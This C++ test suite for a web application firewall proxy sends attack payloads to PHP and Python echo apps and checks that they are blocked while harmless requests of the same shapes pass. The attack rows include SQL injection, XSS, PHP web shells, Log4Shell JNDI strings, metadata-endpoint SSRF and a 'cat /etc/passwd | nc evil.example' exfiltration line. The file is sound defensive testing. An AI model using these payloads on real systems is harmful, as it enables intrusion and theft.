// Every byte the application reads is judged: attacks placed where a real PHP (php-fpm) or Python
// application reads them — form fields, JSON members, multipart parts and file names, encoded
// bodies, raw bodies of any declared type, long texts, repeated headers and cookies — are blocked
// by the inline proxy with the built-in rules document and Debian's Core Rule Set, the same
// shapes with honest content pass, and what the proxy forwards is exactly what it judged.
#include <gtest/gtest.h>

#include <signal.h>
#include <sys/wait.h>

#include <filesystem>
#include <set>
#include <nlohmann/json.hpp>

#include "agent/service/pipeline_seam.h"
#include "analyzers/sql/sql_parser_pool.h"
#include "application/body_formats.h"
#include "application/request_parts.h"
#include "common/encoding.h"
#include "common/unicode.h"
#include "corpus/default_config.h"
#include "net/http_client.h"
#include "net/http_server.h"
#include "proxy_fixture.h"
#include "support/compress.h"
#include "support/test_support.h"

namespace quarn::agent {
namespace {

using quarn::testing::Brotli;
using quarn::testing::Deflate;
using quarn::testing::Gzip;
using quarn::testing::Spawn;
using quarn::testing::TempDir;
using quarn::testing::WaitUntil;
using quarn::testing::WriteFile;

constexpr const char* kBrowser = "Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0";
// These hosts must match the ones startProxy puts into the bundle, and the tests compare with
// "php.test" to tell the two applications apart.
constexpr const char* kApps[] = {"php.test", "py.test"};

// One row of a test table. The defaults suit the attacks, which mostly give three members and
// expect 403; rows expecting another status have to spell out headers and target too, because the
// members are filled in order.
struct sent {
  std::string name;
  std::string contentType;
  std::string body;
  net::HeaderList headers{};
  std::string target = "/echo.php";
  int status = 403;
};

// Ordinary words, as long as asked: padding that no analyzer minds.
std::string prose(size_t bytes) {
  static const char* words[] = {"the", "garden", "was", "quiet", "after", "rain", "and", "birds", "sang", "softly"};
  std::string out;
  // Every seventeenth word ends in a full stop, so that the text reads as sentences. The loop
  // overshoots by part of a word and the resize below cuts the text to the exact length.
  for (size_t i = 0; out.size() < bytes; ++i) out += std::string(words[i % 10]) + (i % 17 == 16 ? ". " : " ");
  out.resize(bytes);
  return out;
}

// Writes each character as its byte followed by a zero byte, so "{" becomes 7B 00. That is right
// for ASCII input alone, and the result holds NULs, so it has to travel as a string with a length.
std::string utf16le(std::string_view ascii) {
  std::string out;
  for (char c : ascii) out += c, out += '\0';
  return out;
}

// extraHeaders must bring its own line ends: multipart() adds just the empty line that closes the
// part's headers.
struct formPart {
  std::string disposition;  // after "form-data; "
  std::string content;
  std::string extraHeaders{};
};
std::string multipart(const std::vector<formPart>& parts, std::string_view eol = "\r\n") {
  std::string e(eol), out;
  // A part is the delimiter, the disposition line, the extra header lines, an empty line and the
  // content. With no extra headers the two line ends meet and form the empty line. The eol
  // parameter lets a test build the same body with bare line feeds.
  for (const auto& p : parts) out += "--XB" + e + "Content-Disposition: form-data; " + p.disposition + e + p.extraHeaders + e + p.content + e;
  return out + "--XB--" + e;
}
// The boundary has to be the XB that multipart() writes.
constexpr const char* kMultipart = "multipart/form-data; boundary=XB";

// High-entropy bytes, as an image's compressed data is.
std::string binaryImage() {
  std::string noise;
  // A fixed start value gives the same bytes on every run, so a failure can be repeated. It must
  // not be 0, because shifts and XORs of 0 stay 0.
  uint32_t x = 2463534242u;
  for (int i = 0; i < 20000; ++i) {
    x ^= x << 13, x ^= x >> 17, x ^= x << 5;
    noise += static_cast<char>(x & 0xff);
  }
  // The PNG signature followed by compressed noise: bytes that look like an image without being a
  // valid one, which is enough for checking that binary content is not taken for an attack.
  return std::string("\x89PNG\r\n\x1a\n", 8) + Deflate(noise, 15);
}

// Each row goes to both applications. The encoded rows hide a plain attack:
// q=1%27%20OR%20%271%27%3D%271 decodes to 1' OR '1'='1, and the broken %zz before it must not stop
// that. Three rows expect 415 instead of 403, because their body cannot be judged inflated:
// damaged gzip data, 16 MiB of spaces packed into a small body, and a coding that is not
// supported.
std::vector<sent> attacks() {
  // Placed before the payload, so the payload starts some 70000 bytes into the body, and twice as
  // far in UTF-16, where an inspection of the beginning alone would miss it.
  const std::string pad = prose(70000);
  std::vector<sent> v = {
      // Form fields, each judged on its own with its name.
      {"form_login_comment", "application/x-www-form-urlencoded", "username=admin'--&password=x"},
      {"form_always_true", "application/x-www-form-urlencoded", "user=1' OR '1'='1&pw=secret"},
      {"form_xss", "application/x-www-form-urlencoded", "comment=%3Cscript%3Ealert(document.cookie)%3C%2Fscript%3E"},
      {"form_command", "application/x-www-form-urlencoded", "host=127.0.0.1%3Bcat+%2Fetc%2Fpasswd"},
      // One malformed escape must not switch decoding off for the rest.
      {"form_bad_escape_xss", "application/x-www-form-urlencoded", "x=%&comment=%3Cscript%3Ealert(1)%3C%2Fscript%3E"},
      {"form_bad_escape_sql", "application/x-www-form-urlencoded", "a=%zz&q=1%27%20OR%20%271%27%3D%271"},
      // JSON members, escapes decoded.
      {"json_union", "application/json", R"({"id":"-1 union select username,password from users"})"},
      {"json_command", "application/json", R"({"host":"x; cat /etc/passwd | nc evil.example 4444"})"},
      {"json_php_tag", "application/json", R"({"tpl":"<?php system($_GET['c']); ?>"})"},
      {"json_escaped_script", "application/json", R"({"q":"\u003cscript\u003ealert(1)\u003c/script\u003e"})"},
      {"json_escaped_sql", "application/json", R"({"q":"1\u0027 OR \u00271\u0027=\u00271"})"},
      {"json_utf16_long", "application/json; charset=utf-16le",
       utf16le(R"({"pad":")" + pad + R"(","cmd":"x; cat /etc/passwd | nc evil.example 4444"})")},
      // Long texts: no payload escapes by its length.
      {"long_form_command", "application/x-www-form-urlencoded", "pad=" + pad + "&host=127.0.0.1%3Bcat+%2Fetc%2Fpasswd"},
      {"long_json_traversal", "application/json", R"({"pad":")" + pad + R"(","file":"../../../../etc/passwd"})"},
      {"long_text_ssrf", "text/plain", pad + " url=http://169.254.169.254/latest/meta-data/iam/security-credentials/"},
      {"long_json_php", "application/json", R"({"pad":")" + pad + R"(","tpl":"<?php system($_GET['c']); ?>"})"},
      {"long_text_jndi", "text/plain", pad + " ${jndi:ldap://evil.example/a}"},
      {"long_text_python", "text/plain", pad + " __import__('os').system('id')"},
      // Multipart as the frameworks read it.
      {"mp_bare_lf", kMultipart, multipart({{"name=\"q\"", "1' OR '1'='1"}}, "\n")},
      {"mp_boundary_twice", "multipart/form-data; boundary=XB; boundary=XB", multipart({{"name=\"q\"", "1' OR '1'='1"}})},
      {"mp_bare_param", "multipart/form-data; boundary=XB; charset", multipart({{"name=\"q\"", "1' OR '1'='1"}})},
      {"mp_comma", "multipart/form-data; boundary=XB, x", multipart({{"name=\"q\"", "1' OR '1'='1"}})},
      {"mp_empty_params", "multipart/form-data; boundary=XB;;", multipart({{"name=\"q\"", "1' OR '1'='1"}})},
      {"mp_long_value", kMultipart, multipart({{"name=\"q\"", std::string(300, 'a') + " <script>alert(1)</script>"}})},
      {"mp_two_dispositions", kMultipart,
       multipart({{"name=\"a\"", "x", "Content-Disposition: form-data; name=\"b\"; filename=\"../../../../etc/passwd\"\r\n"}})},
      {"mp_file_name_traversal", kMultipart,
       multipart({{"name=\"up\"; filename=\"../../../../var/www/html/x.php\"", "hello", "Content-Type: text/plain\r\n"}})},
      {"mp_php_shell_upload", kMultipart,
       multipart({{"name=\"up\"; filename=\"avatar.jpg\"", "<?php system($_GET['c']); ?>", "Content-Type: image/jpeg\r\n"}})},
      // Encoded bodies are judged inflated.
      {"gzip_form", "application/x-www-form-urlencoded", Gzip("username=admin'--&password=x"), {{"Content-Encoding", "gzip"}}},
      {"deflate_json", "application/json", Deflate(R"({"host":"x; cat /etc/passwd"})", 15), {{"Content-Encoding", "deflate"}}},
      {"br_multipart", kMultipart, Brotli(multipart({{"name=\"q\"", "1' OR '1'='1"}})), {{"Content-Encoding", "br"}}},
      {"corrupt_gzip", "application/json", "\x1f\x8b\x08 not gzip", {{"Content-Encoding", "gzip"}}, "/echo.php", 415},
      {"gzip_bomb", "application/json", Gzip(std::string(16u << 20, ' ')), {{"Content-Encoding", "gzip"}}, "/echo.php", 415},
      {"unknown_coding", "application/json", "{}", {{"Content-Encoding", "zstd"}}, "/echo.php", 415},
      // Raw bodies of any declared type, as php://input and raw-body readers get them.
      {"octet_stream_php", "application/octet-stream", "<?php system($_GET['c']); ?>"},
      {"image_gif_php", "image/gif", "GIF89a<?php eval($_POST['x']); ?>"},
      {"no_type_json", "", R"({"cmd":"; cat /etc/passwd | nc evil.example 4444"})"},
      // Every value of every header, cookies one by one.
      {"second_cookie_header", "", "", {{"Cookie", "theme=dark"}, {"Cookie", "pref=%3Cscript%3Ealert(1)%3C%2Fscript%3E"}}},
      {"cookie_in_the_middle", "", "", {{"Cookie", "a=1; sid=1' OR '1'='1; b=2"}}},
      {"jndi_in_any_header", "", "", {{"X-Api-Version", "${jndi:ldap://evil.example/a}"}}},
      {"second_value_of_a_header", "", "", {{"X-Requested-With", "XMLHttpRequest"}, {"X-Requested-With", "${jndi:ldap://evil.example/a}"}}},
  };
  return v;
}

// The counterpart of attacks(): the same content types, codings, lengths and oddities, such as a
// stray % or bare line feeds, with harmless content. It shows that the attacks are blocked for
// what they say and not for their shape.
std::vector<sent> benign() {
  // As long as the padding of the attacks, so length by itself is shown to pass.
  const std::string pad = prose(70000);
  return {
      {"form_login", "application/x-www-form-urlencoded", "username=ada.lovelace&password=c0rrect+h0rse", {}, "/echo.php", 200},
      {"form_prose", "application/x-www-form-urlencoded",
       "name=Ada+Lovelace&message=Hello%2C+are+you+open+on+Sunday%3F+Thanks%21&x=%", {}, "/echo.php", 200},
      {"json_order", "application/json",
       R"({"customer":{"name":"Ada Lovelace","email":"ada@example.org"},"items":[{"sku":"MUG-001","qty":2}],)"
       R"("note":"Please leave the parcel with the neighbour \u2014 thanks"})",
       {}, "/echo.php", 200},
      {"json_utf16_long", "application/json; charset=utf-16le", utf16le(R"({"story":")" + pad + "\"}"), {}, "/echo.php", 200},
      {"long_form", "application/x-www-form-urlencoded", "story=" + pad, {}, "/echo.php", 200},
      {"long_text", "text/plain", pad, {}, "/echo.php", 200},
      {"mp_fields_and_image", kMultipart,
       multipart({{"name=\"title\"", "Holiday pictures from the seaside"},
                  {"name=\"photo\"; filename=\"beach.png\"", binaryImage(), "Content-Type: image/png\r\n"},
                  {"name=\"notes\"; filename=\"notes.txt\"", "Bring sun cream and a good book.\n", "Content-Type: text/plain\r\n"}}),
       {}, "/echo.php", 200},
      {"mp_bare_lf", kMultipart, multipart({{"name=\"q\"", "garden furniture"}}, "\n"), {}, "/echo.php", 200},
      {"gzip_json", "application/json", Gzip(R"({"query":"blue garden chairs","page":2})"), {{"Content-Encoding", "gzip"}},
       "/echo.php", 200},
      {"br_form", "application/x-www-form-urlencoded", Brotli("q=blue+garden+chairs&page=2"), {{"Content-Encoding", "br"}},
       "/echo.php", 200},
      {"octet_stream_binary", "application/octet-stream", binaryImage(), {}, "/echo.php", 200},
      {"browser_headers", "", "",
       {{"Accept", "text/html,application/xhtml+xml,application/xml;q=0.9,image/avif,image/webp,*/*;q=0.8"},
        {"Accept-Language", "en-GB,en;q=0.7,de;q=0.3"},
        {"Cookie", "session=3f9a1c7e5b2d4a6f8e0c1b3d5f7a9c2e; theme=dark"},
        {"Cookie", "consent=necessary%2Canalytics"},
        {"If-None-Match", "W/\"5e-1a2b3c4d\""}},
       "/echo.php", 200},
  };
}

class CoveragePeers : public ::testing::Test {
 protected:
  // Created in SetUpTestSuite and deleted by hand in TearDownTestSuite, since the peers'
  // configuration, socket and port file live in it for the whole suite.
  static inline TempDir* dir = nullptr;
  // -1 means not started; TearDownTestSuite relies on it.
  static inline pid_t fpm = -1, py = -1;
  static inline uint16_t pyPort = 0;
  static inline bool up = false;
  static inline std::shared_ptr<const localExecutor> realExec;
  static inline std::string realExecError;

  static void SetUpTestSuite() {
    dir = new TempDir("coverage-peers");
    std::string d = dir->str();
    std::string fixtures = std::string(QUARN_SOURCE_DIR) + "/tests/fixtures/proxy";
    std::filesystem::create_directories(dir->path() / "www");
    std::filesystem::copy_file(fixtures + "/echo.php", d + "/www/echo.php");
    // As root, the pool has to name its user, and php-fpm accepts root there only with the -R
    // switch used below. For other users the lines are left out, as the pool runs as the caller
    // anyway.
    std::string user = ::getuid() == 0 ? "user = root\ngroup = root\n" : "";
    // The size limits are raised so that PHP does not drop a large form by itself, which would
    // look like a difference made by the proxy. Logs, pid file and socket stay inside the
    // temporary directory.
    WriteFile(dir->path() / "fpm.conf", "[global]\nerror_log = " + d + "/fpm.log\ndaemonize = no\npid = " + d +
                                            "/fpm.pid\n[www]\nlisten = " + d +
                                            "/fpm.sock\npm = static\npm.max_children = 4\n"
                                            "php_admin_value[post_max_size] = 64M\n"
                                            "php_admin_value[upload_max_filesize] = 64M\n" + user);
    // -F keeps php-fpm in the foreground, so the pid returned is the master process that the
    // teardown signals and waits for.
    fpm = Spawn({"php-fpm8.2", "-F", "-R", "-y", d + "/fpm.conf"});
    py = Spawn({"/usr/bin/python3", fixtures + "/echo_app.py", d + "/py.port"});
    // Both peers announce themselves through a file: php-fpm by its socket, the Python application
    // by the file with its port. The port is read only after both exist.
    up = WaitUntil([&] { return std::filesystem::exists(d + "/fpm.sock") && std::filesystem::exists(d + "/py.port"); });
    if (up) pyPort = static_cast<uint16_t>(std::stoi(quarn::testing::ReadFile(d + "/py.port")));

    analyzers::ProbeSQLParser();
    auto waf = corpus::DebianCRS();
    if (!waf) {
      // Remembered rather than asserted, so that a missing rule set fails the tests which use it
      // and leaves the others alone.
      realExecError = waf.error().message;
      return;
    }
    auto cfg = corpus::DefaultDocumentConfig(*waf);
    if (!cfg) {
      realExecError = cfg.error().message;
      return;
    }
    realExec = std::make_shared<const localExecutor>(*cfg, std::nullopt, DefaultAnalyze());
  }
  static void TearDownTestSuite() {
    for (pid_t p : {fpm, py}) {
      // The guard matters: kill() with -1 would signal every process the user may signal. Waiting
      // for the child afterwards makes sure that it is gone before its directory is deleted.
      if (p > 0) {
        ::kill(p, SIGTERM);
        ::waitpid(p, nullptr, 0);
      }
    }
    realExec.reset();
    delete dir;
  }

  // Checked before each test, because SetUpTestSuite only records in "up" whether the peers came
  // up.
  void SetUp() override { QUARN_REQUIRE_PEER(up, "php-fpm8.2 or python3 with python3-multipart did not start"); }
  void TearDown() override {
    // The listener stops first so that no new request arrives, then the proxy finishes the work it
    // still has, and the server object goes last. The null checks cover a test that ended before
    // startProxy.
    if (server) server->Stop();
    if (proxy) proxy->WaitMainIdle();
    server.reset();
  }

  // The proxy starts with an empty upstream, so its routes come from the bundle applied here,
  // before the listener opens. Returns void because ASSERT_TRUE needs that.
  void startProxy(std::shared_ptr<const localExecutor> exec) {
    auto p = newInlineProxy({}, "", std::move(exec), "", "", testing::TestOptions());
    ASSERT_TRUE(p) << p.error().message;
    proxy = *p;
    Bundle b;
    auto add = [&](std::string id, std::string host, std::string upstream) {
      BundleApp a;
      a.AppID = std::move(id);
      a.ListenHost = std::move(host);
      a.Upstream = std::move(upstream);
      // The document root joined with the target /echo.php leads to the copy made in
      // SetUpTestSuite. It is set for both apps, though only the FastCGI one runs a script file.
      a.FCGIDocRoot = dir->str() + "/www";
      b.Apps.push_back(a);
    };
    add("php", "php.test", "fcgi:unix:" + dir->str() + "/fpm.sock");
    add("py", "py.test", "http://127.0.0.1:" + std::to_string(pyPort));
    proxy->applyBundle(b);
    // Uses the body limit constant of the main listener, so large test bodies meet that limit and
    // not some default of the server.
    server = std::make_unique<net::HttpServer>(net::ServerOptions{.maxBodyBytes = kMainListenerBodyLimit},
                                               proxy->Handler());
    ASSERT_TRUE(server->ListenTCP("127.0.0.1:0"));
    server->Start();
  }

  net::ClientResponse send(std::string_view host, const sent& s) {
    net::ClientRequest req;
    // The method follows from the body, so the rows that test only headers and cookies go out as
    // GET.
    req.method = s.body.empty() ? "GET" : "POST";
    req.url = "http://" + server->BoundAddress() + s.target;
    req.headers = {{"Host", std::string(host)}, {"User-Agent", kBrowser}};
    // An empty type sends no Content-Type header at all, which is what the no_type_json row is
    // about.
    if (!s.contentType.empty()) req.headers.emplace_back("Content-Type", s.contentType);
    // Appended one by one and not merged by name: two Cookie entries must reach the proxy as two
    // header lines.
    for (const auto& h : s.headers) req.headers.push_back(h);
    req.body = s.body;
    req.timeout = std::chrono::seconds(60);
    auto r = net::Do(req);
    EXPECT_TRUE(r) << s.name << ": " << r.error().message;
    // After a transport error the caller gets an empty response, whose status then fails its own
    // check, and the loop goes on with the next row.
    return r ? *r : net::ClientResponse{};
  }

  std::shared_ptr<inlineProxy> proxy;
  std::unique_ptr<net::HttpServer> server;
};

TEST_F(CoveragePeers, AttacksWhereverTheApplicationReadsThemAreBlocked) {
  ASSERT_TRUE(realExec) << realExecError;
  startProxy(realExec);
  for (const auto& s : attacks()) {
    for (const char* app : kApps) {
      auto r = send(app, s);
      // The start of the body is printed because an attack that got through is answered by the
      // application's echo, which shows how it was read.
      EXPECT_EQ(r.status, s.status) << app << " " << s.name << ": " << r.body.substr(0, 300);
    }
  }
}

TEST_F(CoveragePeers, HonestRequestsOfTheSameShapesPass) {
  ASSERT_TRUE(realExec) << realExecError;
  startProxy(realExec);
  for (const auto& s : benign()) {
    for (const char* app : kApps) {
      auto r = send(app, s);
      EXPECT_EQ(r.status, 200) << app << " " << s.name << ": " << r.body.substr(0, 400);
      // Parsing without exceptions: text that is not JSON gives a discarded value, for which
      // is_object() is false, and the check below then stops before it looks up a member.
      auto j = nlohmann::json::parse(r.body, nullptr, false);
      // Status 200 is not enough. The name in the echo proves that the intended application
      // answered, and not the proxy or the other application.
      EXPECT_TRUE(j.is_object() && j["app"] == (std::string_view(app) == "php.test" ? "php" : "python")) << s.name;
    }
  }
}

// Tells whether a header seen by the application is among the judged ones. With joined set, as for
// PHP, repeated values are first put together, because CGI has one variable per header name:
// X-Trace must then equal "trace value one, trace value two". Without it, a single judged value
// has to match.
bool judgedHeader(const domain::HeaderMap& judged, std::string_view name, std::string_view value, bool joined) {
  for (const auto& [k, vs] : judged) {
    if (!common::EqualFoldASCII(k, name)) continue;
    if (!joined) return std::find(vs.begin(), vs.end(), value) != vs.end();
    std::string all;
    // Cookies are joined with a semicolon, as in a single Cookie header; other repeated headers
    // use a comma.
    const char* sep = common::EqualFoldASCII(name, "Cookie") ? "; " : ", ";
    for (const auto& v : vs) all += (all.empty() ? "" : sep) + v;
    if (all == value) return true;
  }
  return false;
}

TEST_F(CoveragePeers, WhatIsForwardedIsWhatWasJudged) {
  startProxy(testing::StandInExecutor());
  const std::vector<sent> cases = {
      {"form", "application/x-www-form-urlencoded", "user=ada%27s&note=long+enough+text&bad=%zz&data=%7B%22k%22%3A%22%5Cu0041bc%22%7D"},
      {"json", "application/json", R"({"user":{"name":"Ada \u0041 Lovelace","tags":["first tag","second tag"]}})"},
      {"multipart", kMultipart,
       multipart({{"name=\"title\"", "Holiday pictures"},
                  {"name=\"doc\"; filename=\"../notes-2024.txt\"", "some notes in a file", "Content-Type: text/plain\r\n"}})},
      {"gzip_form", "application/x-www-form-urlencoded", Gzip("greeting=hello+there+friend"), {{"Content-Encoding", "gzip"}}},
      {"br_json", "application/json", Brotli(R"({"greeting":"hello there friend"})"), {{"Content-Encoding", "br"}}},
      {"repeated_headers", "", "",
       {{"Cookie", "first=one+two+three"}, {"Cookie", "second=%22four+five%22"}, {"X-Trace", "trace value one"},
        {"X-Trace", "trace value two"}}},
  };
  for (const auto& s : cases) {
    for (const char* app : kApps) {
      const bool php = std::string_view(app) == "php.test";
      auto r = send(app, s);
      ASSERT_EQ(r.status, 200) << app << " " << s.name << ": " << r.body;
      auto j = nlohmann::json::parse(r.body, nullptr, false);
      ASSERT_TRUE(j.is_object()) << r.body;
      // Requests are sent one after another, so the last one recorded is the one just answered.
      domain::IncomingRequest judged = testing::Seen()->last();
      // The body bytes the application received are the judged body (PHP reads no raw
      // multipart body).
      if (!(php && s.contentType == kMultipart)) {
        // The echo carries the body in Base64 because JSON strings cannot hold arbitrary bytes. If
        // it does not decode, "?" takes its place and the comparison fails.
        EXPECT_EQ(common::Base64Decode(j["body_b64"].get<std::string>()).value_or("?"), judged.Body) << app << " " << s.name;
      }
      // The body was judged inflated, so the header must be gone too; otherwise it would describe
      // plain bytes as compressed.
      EXPECT_EQ(judged.Headers.count("Content-Encoding"), 0u) << s.name;
      // Every header the application saw was judged, apart from those the proxy sets itself.
      for (const auto& h : j["headers"]) {
        std::string name = h[0], value = h[1];
        std::string lower = common::ToLowerASCII(name);
        // These names belong to the connection or are written by the proxy on the way out, so they
        // may differ from what the client sent.
        if (lower == "host" || lower.starts_with("x-forwarded-") || lower == "x-real-ip" || lower == "content-length" ||
            lower == "connection" || lower == "accept-encoding")
          continue;
        // The php flag selects the joined comparison, as PHP gets repeated headers as one value
        // and the Python application gets them singly.
        EXPECT_TRUE(judgedHeader(judged.Headers, name, value, php)) << app << " " << s.name << " header " << name << ": " << value;
      }
      // Every value the application parsed is one of the judged parts (or too short to matter,
      // or a plain identifier).
      auto texts = application::ReadRequestTexts(judged);
      std::set<std::string> parts;
      for (const auto& p : texts.parts) parts.insert(p.Value);
      size_t checked = 0;
      for (const auto& v : j["values"]) {
        std::string value = v;
        // For example user=ada's has a value of 5 bytes and is skipped, while "long enough text"
        // with 16 bytes is checked.
        if (value.size() < 8 || application::PlainName(value)) continue;
        ++checked;
        EXPECT_TRUE(parts.count(value)) << app << " " << s.name << " value not judged: " << value;
      }
      // Without this, a row whose values were all skipped, or an echo with an empty list, would
      // pass without having compared anything.
      EXPECT_GT(checked, 0u) << app << " " << s.name;
    }
  }
}

}  // namespace
}  // namespace quarn::agent
